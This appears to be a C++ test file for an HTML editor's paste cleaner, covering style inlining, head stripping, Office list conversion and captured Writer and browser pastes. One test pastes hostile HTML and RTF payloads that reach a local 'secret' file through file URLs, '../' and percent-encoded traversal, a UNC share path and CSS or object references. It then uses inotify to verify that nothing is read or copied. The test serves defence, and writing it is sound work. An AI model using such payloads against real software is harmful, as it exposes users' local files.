      // The last entry has the closing brace of the rule, which an inline style does not have. It
      // therefore catches the sheet arriving as text without objecting to the inline
      // "font-size:32px" that the embedding setting allows.
      for (const char16_t* head : {u"<head", u"<meta", u"<base", u"<title", u"Title text", u"<style", u"<link",
                                   u"@import", u"font-size:32px}"})
        EXPECT_EQ(body.find(head), String::npos) << StringToUTF8(head) << "\n" << StringToUTF8(body);
      EXPECT_NE(body.find(u"First</p>"), String::npos) << StringToUTF8(body);
      EXPECT_NE(body.find(u"Second "), String::npos) << StringToUTF8(body);
      // The head's base places the root-relative image on its site.
      EXPECT_NE(body.find(u"src=\"http://pasted.example/i.png\""), String::npos) << StringToUTF8(body);
      // The size must be present exactly when styles are embedded: absent with the option on and
      // present with it off are both failures.
      EXPECT_EQ(body.find(u"font-size:32px") != String::npos, styles) << StringToUTF8(body);
      // The document's own sheet is untouched: one style element, its own.
      ASSERT_NE(ByTag(u"style"), nullptr);
      EXPECT_EQ(ByTag(u"style", 1), nullptr);
      EXPECT_EQ(ByTag(u"style")->InnerHTML().find(u"big"), String::npos);
    }
}

TEST_F(PasteCleanerTest, PastedStyleRulesBecomeInlineStylesOfWhatTheyMatch) {
  // With the option on, matching rules are written into the style attribute in the order of the
  // sheet and before the element's own declarations. The paragraph gets red, then bold, then its
  // own gray, and since the last declaration wins it stays gray as it was in the source. Rules for
  // "div p", for a hover state, for print and for the page add nothing, as no element here matches
  // them as it stands.
  SetOption(eoEmbedPastedStyles, true);
  String html =
      u"<style>.k{color:red} p.k{font-weight:bold} #i{margin:0} div p{color:blue} a:hover{color:green}"
      u" @media print{p{color:black}} @page{margin:1in}</style>"
      u"<p class=\"k\" style=\"color:gray\">a</p><span class=\"k\">b</span><i id=\"i\">c</i>";
  // Rewrites the string in place and needs neither a clipboard nor a caret, so the expected result
  // can be compared in full.
  editor->CleanClipboardHTML(html);
  EXPECT_EQ(html,
            u"<p class=\"k\" style=\"color:red;font-weight:bold;color:gray\">a</p>"
            u"<span class=\"k\" style=\"color:red\">b</span><i id=\"i\" style=\"margin:0\">c</i>");
  // With the option off the sheet goes and nothing takes its place; the class stays, although no
  // rule for it came along.
  SetOption(eoEmbedPastedStyles, false);
  html = u"<style>.k{color:red}</style><p class=\"k\">a</p>";
  editor->CleanClipboardHTML(html);
  EXPECT_EQ(html, u"<p class=\"k\">a</p>");
}

namespace {

// Opens of files in one folder, as the kernel reports them.
class TOpenWatch {
 public:
  // Watches one folder for opens and reads of the files directly in it; files in folders below it
  // are not reported. The descriptor does not block, so Opened can read until the queue is empty
  // and return at once when nothing happened.
  explicit TOpenWatch(const fs::path& Folder) {
    fd_ = inotify_init1(IN_NONBLOCK);
    if (fd_ >= 0) inotify_add_watch(fd_, Folder.c_str(), IN_OPEN | IN_ACCESS);
  }
  // Closing the descriptor ends the watch that was added to it, so there is nothing else to
  // release.
  ~TOpenWatch() {
    if (fd_ >= 0) close(fd_);
  }
  bool Works() const { return fd_ >= 0; }
  // The names opened since the last call.
  std::vector<std::string> Opened() {
    // Empties the kernel's queue, so a call also serves to forget what happened before it. The
    // buffer is aligned because event records are read from it in place.
    std::vector<std::string> names;
    alignas(inotify_event) char buf[4096];
    for (ssize_t n; (n = read(fd_, buf, sizeof buf)) > 0;)
      for (char* p = buf; p < buf + n;) {
        // Records differ in length: a fixed header of 16 bytes, then len bytes of name padded with
        // zeros. For "secret.png" the name takes 16 bytes, so the next record starts 32 bytes on;
        // stepping by the header alone would read the name as an event.
        auto* e = reinterpret_cast<inotify_event*>(p);
        // An event on the folder itself has a len of 0 and no name behind the header, so a fixed
        // word stands in for it.
        names.push_back(e->len ? e->name : "(folder)");
        p += sizeof(inotify_event) + e->len;
      }
    return names;
  }

 private:
  int fd_ = -1;
};

}  // namespace

// The document lives in doc/, the files a paste must never reach in
// outside/. After each paste the document is laid out, painted and saved
// with its linked files: the kernel saw no open in outside/, and the save
// copied nothing.
TEST_F(PasteCleanerTest, PastedLocalFilesAreNeitherReadNorCopied) {
  // The two folders are siblings, so "../outside/secret.png" in a page stored in doc/ leads to a
  // file that really exists. If a paste let such an address through, loading it would succeed and
  // be seen, where a dead path might fail without a trace.
  const fs::path docDir = dir / "doc", outside = dir / "outside";
  fs::create_directories(docDir);
  fs::create_directories(outside);
  const std::string png = [] {
    const TClipboardBytes b = PngBytes();
    return std::string(b.begin(), b.end());
  }();
  // The streams are temporaries and close at the end of their statements, so the files are
  // complete, and their own opens over, before the watch begins further down.
  std::ofstream(outside / "secret.png", std::ios::binary) << png;
  std::ofstream(outside / "secret.css", std::ios::binary) << "p{color:red}";
  std::ofstream(docDir / "own.png", std::ios::binary) << png;
  const fs::path docFile = docDir / "doc.html";
  const String o = String((outside).u16string());
  const String fileUrl = u"file://" + o;
  // A case is the complete clipboard text; Rtf chooses the format name it is offered under. The
  // source address, where there is one, is already part of the payload.
  struct Case {
    String Payload;
    bool Rtf = false;
  };
  // The rows name the same files in different ways: as a file URL, as a plain path, and as a climb
  // out of the folder with slashes, backslashes or percent escapes. In one row the bare name
  // "secret.png" becomes dangerous through its source page, which is said to lie in outside/. The
  // others try the places besides an img from which a file can be named, up to a link in RTF.
  const std::vector<Case> cases = {
      {BrowserPayload(u"<img src=\"" + fileUrl + u"/secret.png\">", u"")},
      {BrowserPayload(u"<img src=\"" + o + u"/secret.png\">", u"")},
      {BrowserPayload(u"<img src=\"../outside/secret.png\">", u"")},
      {BrowserPayload(u"<img src=\"..\\outside\\secret.png\">", u"")},
      {BrowserPayload(u"<img src=\"%2e%2e/outside/secret.png\">", u"")},
      {BrowserPayload(u"<img src=\"secret.png\">", fileUrl + u"/page.html")},
      {BrowserPayload(u"<img src=\"\\\\host\\share\\x.png\">", u"")},
      {BrowserPayload(u"<img srcset=\"" + fileUrl + u"/secret.png 1x\">", u"")},
      {BrowserPayload(u"<p style=\"background:url(" + fileUrl + u"/secret.png)\">s</p>", u"")},
      {BrowserPayload(u"<style>p{background:url(../outside/secret.png)} @import url(" + fileUrl +
                          u"/secret.css);</style><p>s</p>",
                      u"")},
      {BrowserPayload(u"<svg><image href=\"" + fileUrl + u"/secret.png\"/></svg>", u"")},
      {BrowserPayload(u"<table background=\"" + o + u"/secret.png\"><tr><td>c</td></tr></table>", u"")},
      {BrowserPayload(u"<a href=\"" + fileUrl + u"/secret.png\">l</a>", u"")},
      {BrowserPayload(u"<link rel=\"stylesheet\" href=\"" + fileUrl + u"/secret.css\">s", u"")},
      {BrowserPayload(u"<object data=\"" + fileUrl + u"/secret.png\">s</object>", u"")},
      {u"{\\rtf1\\ansi{\\fonttbl{\\f0 Arial;}}\\f0 {\\field{\\*\\fldinst HYPERLINK \"" + fileUrl +
           u"/secret.png\"}{\\fldrslt l}}\\par}",
       true},
  };
  std::ofstream(docFile) << "<html><body><p>abcd</p></body></html>";
  // Started after the files in outside/ are written. The document and its saved copies lie in
  // doc/, which is not watched, so the test's own reading and writing there adds no events.
  TOpenWatch watch(outside);
  ASSERT_TRUE(watch.Works());
  for (bool embed : {false, true})
    for (const Case& c : cases) {
      SCOPED_TRACE(StringToUTF8(c.Payload) + (embed ? " (embedding)" : ""));
      SetOption(eoEmbedPastedImages, embed);
      SetOption(eoEmbedPastedStyles, embed);
      // Takes away the handler from SetUp that answers with empty bytes; with it in place an image
      // could be asked for without a file being opened, and the watch would prove nothing.
      editor->OnGetImage = nullptr;
      // Loading from the file in each round does more than restore the text: it gives the document
      // a home in doc/, against which the relative addresses of the cases are resolved.
      editor->LoadFromFile(String(docFile.u16string()));
      editor->CarettoElement(Text(0), 3, true, false);
      // The result is dropped on purpose: the call empties the queue, so the check after the save
      // speaks of this case alone.
      watch.Opened();
      if (c.Rtf)
        PlaceClip({{"Rich Text Format", Utf8Bytes(c.Payload)}});
      else
        PlaceClip({{"HTML Format", Utf8Bytes(c.Payload)}});
      editor->PastefromClipboard();
      Paint();
      const fs::path saved = docDir / "saved.html";
      // The save that takes linked files along, unlike the one in SavedFile. Copies would go to
      // the folder "saved.html.files" beside the page, so its absence shows that nothing was
      // copied.
      editor->Doc()->SavetoLocalFile(String(saved.u16string()), heUTF8);
      EXPECT_EQ(watch.Opened(), std::vector<std::string>()) << StringToUTF8(BodyHTML());
      EXPECT_FALSE(fs::exists(docDir / "saved.html.files")) << StringToUTF8(BodyHTML());
      const std::string text = ReadAll(saved);
      // The folder's name occurs in every spelling of its path, relative or absolute, so this one
      // search covers them; the search for "file:" below catches URLs that lead elsewhere.
      EXPECT_EQ(text.find("outside"), std::string::npos) << text;
      EXPECT_EQ(text.find("file:"), std::string::npos) << text;
      // Removes the folder if a failing case did create it, so that the cases after it are not
      // reported for the same copy.
      fs::remove_all(docDir / "saved.html.files");
    }
  // The watch sees what the document itself links: the control that shows
  // the counter counts.
  std::ofstream(docFile) << "<html><body><p>ab<img src=\"" << StringToUTF8(fileUrl) << "/secret.png\"></p></body></html>";
  editor->LoadFromFile(String(docFile.u16string()));
  Paint();
  EXPECT_FALSE(watch.Opened().empty());
}

}  // namespace ht::test

namespace ht::test {

// A word processor's HTML writes list items as paragraphs with a typed
// label: they arrive as lists (nested by level, numbered when the label is
// a number) without the label; its other noise (mso- declarations, "o:p",
// conditional comments) goes; its classes stay unless formatting is
// cleared.
TEST_F(PasteCleanerTest, OfficeListParagraphsBecomeLists) {
  // Three paragraphs of list l0, the middle one at level 2, then one of list l1 and one ordinary
  // paragraph. The labels are typed text inside spans marked "mso-list:Ignore". The first, second
  // and third paragraph leave out quotes around attributes or use single ones, as this kind of
  // source does.
  const String fragment =
      u"<p class=MsoListParagraphCxSpFirst style='text-indent:-.25in;mso-list:l0 level1 lfo1'>"
      u"<![if !supportLists]><span style='font-family:Symbol;mso-fareast-font-family:Symbol'>"
      u"<span style='mso-list:Ignore'>\u00B7<span style='font:7.0pt \"Times New Roman\"'>&nbsp;&nbsp; </span></span>"
      u"</span><![endif]>One<o:p></o:p></p>\r\n"
      u"<p class=MsoListParagraphCxSpMiddle style='margin-left:1.0in;mso-list:l0 level2 lfo1'><![if !supportLists]>"
      u"<span style='mso-list:Ignore'>a.<span>&nbsp;</span></span><![endif]>Sub<o:p></o:p></p>\r\n"
      u"<p class=MsoListParagraphCxSpLast style='mso-list:l0 level1 lfo1'><![if !supportLists]>"
      u"<span style='mso-list:Ignore'>\u00B7<span>&nbsp;</span></span><![endif]>Two<o:p></o:p></p>\r\n"
      u"<p class=MsoListParagraph style='mso-list:l1 level1 lfo2'><span style='mso-list:Ignore'>1.&nbsp;</span>"
      u"First</p>\r\n"
      u"<p class=MsoNormal><span lang=EN-GB style='mso-ansi-language:EN-GB'>After</span><!--[if gte mso 9]><xml>"
      u"<o:OfficeDocumentSettings></o:OfficeDocumentSettings></xml><![endif]--></p>";
  for (bool clear : {true, false}) {
    SCOPED_TRACE(clear ? "cleared" : "kept");
    SetOption(eoClearPastedFormatting, clear);
    String html = BrowserPayload(fragment, u"file:///C:/Users/u/doc.htm");
    editor->CleanClipboardHTML(html);
    // Line breaks between the blocks are taken out before the comparison, so the test does not
    // depend on where the cleaner leaves them.
    String compact;
    for (Char c : html)
      if (c != u'\r' && c != u'\n') compact += c;
    if (clear) {
      // The typed label decides the kind of list: the bullet gives "ul", while "a." and "1." give
      // "ol". The level 2 item is nested inside the item "One" and not beside it, and "First"
      // opens a list of its own because it belongs to l1.
      EXPECT_EQ(compact, u"<ul><li>One<ol><li>Sub</li></ol></li><li>Two</li></ul><ol><li>First</li></ol>"
                         u"<p><span lang=\"EN-GB\">After</span></p>");
    } else {
      // The class moves from the paragraph to what replaces it. The noise list below still forbids
      // a "p" with a list paragraph's class, so in this mode too the paragraphs must have become
      // items.
      EXPECT_NE(compact.find(u"class=\"MsoListParagraphCxSpFirst\""), String::npos) << StringToUTF8(compact);
    }
    for (const char16_t* noise : {u"mso-", u"\u00B7", u"a.\u00A0", u"1.\u00A0", u"<o:p", u"<xml", u"supportLists", u"<p class=\"MsoListParagraph"})
      EXPECT_EQ(compact.find(noise), String::npos) << StringToUTF8(noise) << "\n" << StringToUTF8(compact);
  }
}

}  // namespace ht::test

namespace ht::test {

namespace {

// The block tags of the body's children, in order.
String BodyTags(TElement* Body) {
  // Looks at direct children only and passes over nodes without a tag, so text between blocks does
  // not show. The separator is added once there is something before it: "p", then "p h1". It works
  // for any element, and the tests also use it on lists.
  String tags;
  for (int i = 0; i < Body->Count(); ++i)
    if (!Body->GetChild(i)->Tag().empty()) tags += (tags.empty() ? u"" : u" ") + Body->GetChild(i)->Tag();
  return tags;
}

}  // namespace

// Real payloads captured from other programs (tests/data/paste/README.md),
// offered as the GTK clipboard offers a foreign "text/html", pasted into
// "ab|cd": what the user sees keeps the source's structure, carries nothing
// active and nothing of the source's head, and reads back unchanged from
// the saved file.
class CapturedPasteTest : public PasteCleanerTest {
 protected:
  // Reads a capture as raw bytes. A wrong name gives an empty string through ReadAll, so callers
  // assert on the result first; pasting nothing would make the later failures hard to read.
  static std::string Capture(const char* File) {
    return ReadAll(fs::path(HT_TEST_DATA) / "paste" / File);
  }
  // Reloads the page first, so a test can paste several times and start from "ab|cd" each time.
  // Offering several formats at once leaves the choice between them to the editor, which is part
  // of what is tested.
  void PasteInto(std::map<std::string, TClipboardBytes> Formats) {
    LoadBody(u"<p>abcd</p>");
    editor->CarettoElement(Text(0), 3, true, false);
    PlaceClip(std::move(Formats));
    editor->PastefromClipboard();
  }
  // Wraps the captured bytes as they are, without a detour through String, so the encoding of the
  // capture is left for the paste to deal with.
  static TClipboardBytes TextHtml(const std::string& Bytes) {
    const RawByteString payload = WrapHtmlFragment(Bytes);
    return TClipboardBytes(payload.begin(), payload.end());
  }
  // Checks the saved file and the head's texts, then loads the saved file and expects the same
  // body again. It leaves the editor with the reloaded document, so checks on the freshly pasted
  // one belong before this call.
  void ExpectCleanAndStable(const char16_t* const* HeadTexts, size_t N) {
    // Taken before the load below, which replaces the document it is compared with.
    const String body = BodyHTML();
    EXPECT_EQ(ActiveContent(SavedFile()), std::vector<std::string>()) << StringToUTF8(body);
    for (size_t i = 0; i < N; ++i) EXPECT_EQ(body.find(HeadTexts[i]), String::npos) << StringToUTF8(HeadTexts[i]);
    editor->LoadFromFile(String((dir / "saved.html").u16string()));
    EXPECT_EQ(BodyHTML(), body);
  }
};

TEST_F(CapturedPasteTest, WordProcessorNumberedHeadingsAndLists) {
  const std::string html = Capture("writer-numbered.txt"), rtf = Capture("writer-numbered.rtf");
  ASSERT_FALSE(html.empty());
  ASSERT_FALSE(rtf.empty());
  const char16_t* head[] = {u"<style", u"@page", u"<meta", u"<title", u"generator", u"<body"};
  // Its "text/html" alone: headings stay headings with Writer's numbers as
  // their text, the numbered list stays a list with its lettered sub-list.
  PasteInto({{"HTML Format", TextHtml(html)}});
  // The first and the last "p" are the two halves of the split paragraph, "ab" and "cd"; the
  // blocks between them are the pasted ones.
  EXPECT_EQ(BodyTags(Body()), u"p h1 p h2 p h2 ol h1 p p");
  const String body = BodyHTML();
  for (const char16_t* k : {u"1.Introduction</h1>", u">1.1.Scope</h2>", u">1.2.Steps</h2>", u">2.Results</h1>",
                            u"<ol type=\"a\">", u"<li><p>Steel</p>", u"<p>Done on time.</p><p>cd</p>"})
    EXPECT_NE(body.find(k), String::npos) << StringToUTF8(k) << "\n" << StringToUTF8(body);
  // ByTag takes an index from 0 and gives null past the last match, so the loop ends with the
  // number of items. The five are three in the outer list and two in the lettered one.
  int items = 0;
  while (ByTag(u"li", items)) ++items;
  EXPECT_EQ(items, 5);
  ExpectCleanAndStable(head, std::size(head));
  // Both offered, as Writer offers them: the RTF is pasted; every text
  // arrives in order and the converter's sheet stays out. Headings stay
  // headings, the numbered list one list of five items, and no paragraph
  // sits directly in a list.
  PasteInto({{"Rich Text Format", TClipboardBytes(rtf.begin(), rtf.end())}, {"HTML Format", TextHtml(html)}});
  // The converter makes the list a "ul" where the HTML form gave an "ol". That difference shows
  // which of the two offered formats was pasted.
  EXPECT_EQ(BodyTags(Body()), u"p h1 p h2 p h2 ul h1 p p") << StringToUTF8(BodyHTML());
  // Goes through every heading of both levels: a list item inside one would mean that the list was
  // opened before the heading was closed.
  for (const char16_t* h : {u"h1", u"h2"})
    for (int i = 0; ByTag(h, i); ++i) EXPECT_EQ(ByTag(h, i)->InnerHTML().find(u"<li"), String::npos);
  // Set back because it still holds the count from the first paste.
  items = 0;
  while (ByTag(u"li", items)) ++items;
  EXPECT_EQ(items, 5);
  // The list and its lettered sub-list hold items only.
  ASSERT_NE(ByTag(u"ul", 1), nullptr);
  // Lists are numbered in document order, so 0 is the outer one and 1 the one nested in it.
  // Listing their direct children shows a stray paragraph at once, which a count of the items
  // would not.
  EXPECT_EQ(BodyTags(ByTag(u"ul", 0)), u"li li li");
  EXPECT_EQ(BodyTags(ByTag(u"ul", 1)), u"li li");
  EXPECT_EQ(ByTag(u"ul", 2), nullptr);
  const String text = Body()->InnerText();
  // Each search starts where the one before it succeeded, so a text that is present but too early
  // is not found and fails the test. Looking for the texts one by one, without order, would miss
  // swapped blocks.
  size_t at = 0;
  for (const char16_t* t : {u"ab", u"Introduction", u"Why the plan changed.", u"Scope", u"Steps", u"Measure the site",
                            u"Steel", u"Glass", u"Build", u"Results", u"Done on time.", u"cd"}) {
    const size_t p = text.find(t, at);
    ASSERT_NE(p, String::npos) << StringToUTF8(t) << "\n" << StringToUTF8(text);
    at = p;
  }
  ExpectCleanAndStable(head, std::size(head));
}

TEST_F(CapturedPasteTest, BrowserSelectionOfADocumentationPage) {
  const std::string html = Capture("chromium-pydoc-about.txt");
  ASSERT_FALSE(html.empty());
  PasteInto({{"HTML Format", TextHtml(html)}});
  // Three "div" blocks of the page stand between the halves of the original paragraph. The texts
  // below are picked from their headings, lists and links, with some attributes, so lost structure
  // is noticed as well as lost words.
  EXPECT_EQ(BodyTags(Body()), u"p div div div p");
  const String body = BodyHTML();
  for (const char16_t* k :
       {u">Table of Contents</a></h3>", u"About these documents<a class=\"headerlink\"",
        u"Contributors to the Python Documentation<a", u"<ul class=\"simple\"", u"<li style=",
        u"<a class=\"reference external\" href=\"https://www.sphinx-doc.org/\"", u"href=\"bugs.html#reporting-bugs\"",
        u"Python community that Python has such wonderful documentation \u2013 Thank You!</p>"})
    EXPECT_NE(body.find(k), String::npos) << StringToUTF8(k) << "\n" << StringToUTF8(body);
  // The page's search form and menu toggle, its fixed header and its links
  // to the local root are not content.
  for (const char16_t* gone : {u"<form", u"<input", u"<label", u"action=", u"position:", u"z-index",
                               u"href=\"/license.html\"", u"href=\"/bugs.html\""})
    EXPECT_EQ(body.find(gone), String::npos) << StringToUTF8(gone) << "\n" << StringToUTF8(body);
  // The page's own sheet, title and body tag must not arrive. The call comes last because it
  // reloads the document from the saved file.
  const char16_t* head[] = {u"<style", u"<meta", u"<title", u"<body"};
  ExpectCleanAndStable(head, std::size(head));
}

}  // namespace ht::test
